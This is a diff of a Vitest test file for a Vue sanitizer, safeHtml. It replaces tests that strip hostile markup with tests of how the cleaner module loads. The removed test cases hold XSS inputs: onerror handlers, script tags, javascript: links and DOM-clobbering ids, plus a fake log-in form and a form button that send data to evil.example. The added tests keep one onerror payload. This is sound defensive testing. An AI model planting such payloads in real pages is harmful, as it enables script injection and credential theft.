@@ -1,70 +1,54 @@
-import { describe, expect, it } from 'vitest'
-import { KEPT_CLICK_HANDLERS } from '../../../contract/markup'
-import { RESERVED_GLOBALS, safeHtml } from './safeHtml'
+import { afterEach, describe, expect, it, vi } from 'vitest'
+import { defineComponent, h } from 'vue'
+import { mount } from '@vue/test-utils'
 
-describe('safeHtml', () => {
-  it.each([
-    ['an image error handler', '<img src=x onerror=window.__x=1>', '<img src="x">'],
-    ['a script', '<p>hi</p><script>window.__x=1</script>', '<p>hi</p>'],
-    ['a script address', '<a href="javascript:window.__x=1">go</a>', '<a>go</a>'],
-    ['a click handler not on the list', '<a href="#" onclick="window.__x=1">go</a>', '<a href="#">go</a>'],
-    ['a listed handler with more after it', '<a onclick="triggerLink(event);window.__x=1">go</a>', '<a>go</a>'],
-    ['an inline frame', '<iframe srcdoc="<script>1</script>"></iframe>', ''],
-    [
-      'a fake log-in form',
-      '<form action="https://evil.example/steal" method="post"><p>Log in again</p>' +
-        '<input name="user"><input type="password" name="password"><button>Log in</button></form>',
-      '<p>Log in again</p><button type="button">Log in</button>',
-    ],
-    ['a style sheet and its rules', '<style>body{visibility:hidden}</style><p>hi</p>', '<p>hi</p>'],
-    ['a style sheet left open', '<p>hi</p><STYLE media="all">p{display:none}', '<p>hi</p>'],
-    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>hi</p>', '<p>hi</p>'],
-    [
-      'fields a page form would take, leaving their text',
-      '<textarea>a</textarea><select><option>b</option></select><output name="o">c</output>',
-      'abc',
-    ],
-    [
-      'a button that would send a form of the page',
-      '<button type="submit" form="login-form" formaction="https://evil.example/">Go</button>',
-      '<button type="button">Go</button>',
-    ],
-    ['a name the window answers to', '<img src="x" name="LiveChatWidget"><a name="top">x</a>', '<img src="x"><a>x</a>'],
-    ['the id of a window property', '<p id="location">x</p><p id="localStorage">y</p>', '<p>x</p><p>y</p>'],
-  ])('takes out %s', (_case, html, kept) => {
-    expect(safeHtml(html)).toBe(kept)
+type Facade = typeof import('./safeHtml')
+type Cleaner = typeof import('./markupCleaner')
+
+/** A fresh copy of the module, whose cleaner arrives when `arrival` settles. */
+async function facadeWith(arrival: () => Promise<void>): Promise<Facade> {
+  vi.resetModules()
+  vi.doMock('./markupCleaner', async () => {
+    await arrival()
+    return vi.importActual<Cleaner>('./markupCleaner')
+  })
+  return import('./safeHtml')
+}
+
+afterEach(() => vi.doUnmock('./markupCleaner'))
+
+describe('markup before the cleaner has arrived', () => {
+  it('draws as nothing, then every view that drew it is drawn again with the cleaned markup', async () => {
+    let arrive: () => void = () => {}
+    const arrived = new Promise<void>((resolve) => (arrive = resolve))
+    const { safeHtml, cleanedHtml } = await facadeWith(() => arrived)
+    const html = 'Closed.<br><img src=x onerror=window.__early=1>'
+    const View = defineComponent({ setup: () => () => h('div', { innerHTML: safeHtml(html) }) })
+    const view = mount(View)
+    expect(view.html()).toBe('<div></div>')
+    expect(cleanedHtml(html)).toBeNull()
+
+    arrive()
+    await vi.waitFor(() => expect(view.find('br').exists()).toBe(true))
+    expect(view.get('img').attributes('onerror')).toBeUndefined()
+    expect(cleanedHtml(html)).toBe('Closed.<br><img src="x">')
   })
 
-  it.each(KEPT_CLICK_HANDLERS)('keeps the site call %j', (handler) => {
-    const html = `<a href="/th/faq" onclick="${handler}">ดูรายการ</a>`
-    expect(safeHtml(html)).toBe(html)
-  })
+  it('is fetched once however many ask, and a failed fetch is reported and tried again at the next call', async () => {
+    const failure = vi.spyOn(console, 'error').mockImplementation(() => {})
+    let fetches = 0
+    const { safeHtml, prepareSafeHtml } = await facadeWith(async () => {
+      fetches += 1
+      if (fetches === 1) throw new TypeError('Failed to fetch dynamically imported module')
+    })
+    expect([safeHtml('<b>a</b>'), safeHtml('<b>b</b>')]).toEqual(['', ''])
+    await prepareSafeHtml()
+    expect(fetches).toBe(1)
+    expect(failure).toHaveBeenCalledWith(expect.stringContaining('Markup cleaner load failed'))
 
-  it('keeps the markup the pages use', () => {
-    const html =
-      '<h2>Title</h2><p>A <b>bold</b> <i>word</i><br><a href="/th/promotions" target="_blank">link</a></p>' +
-      '<ul><li>one</li></ul><table><tbody><tr><td style="color: red;">1</td></tr></tbody></table>'
-    expect(safeHtml(html)).toBe(html)
-  })
-
-  it('keeps the section ids a page jumps to, and its section headers as buttons', () => {
-    const html =
-      '<h3 id="cookie-parent">Cookies</h3><div id="cookie">text</div>' +
-      '<div class="accordion-item" id="terms-item"><button type="button" class="accordion-header" id="terms">' +
-      '<span>Terms</span></button><div class="accordion-panel terms terms-item">text</div></div>'
-    expect(safeHtml(html)).toBe(html)
-  })
-
-  it.each(RESERVED_GLOBALS)('gives no element the id %s, which the site reads on the window', (id) => {
-    expect(safeHtml(`<div id="${id}">x</div>`)).toBe('<div>x</div>')
-  })
-
-  it.each([
-    [null, ''],
-    [undefined, ''],
-    [{ html: '<b>x</b>' }, ''],
-    [25, '25'],
-  ])('gives %j as %j', (value, shown) => {
-    expect(safeHtml(value)).toBe(shown)
+    expect(safeHtml('<b>a</b>')).toBe('')
+    await prepareSafeHtml()
+    expect(fetches).toBe(2)
+    expect(safeHtml('<b>a</b>')).toBe('<b>a</b>')
   })
 })
